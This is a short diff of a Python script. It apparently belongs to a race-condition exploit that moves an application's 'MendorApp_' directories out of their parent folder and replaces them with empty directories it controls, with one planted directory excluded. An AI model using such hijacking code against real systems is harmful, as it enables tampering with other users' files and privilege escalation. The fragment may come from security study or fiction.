@@ -59,7 +59,7 @@ os.setuid(65534)
 while True:
     try:
         for name in os.listdir(parent):
-            if name.startswith("MendorApp_"):
+            if name.startswith("MendorApp_") and name != "MendorApp_1":  # not her own planted one
                 os.rename(os.path.join(parent, name), "/private/tmp/mine/" + name)
                 os.mkdir(os.path.join(parent, name))
     except OSError:
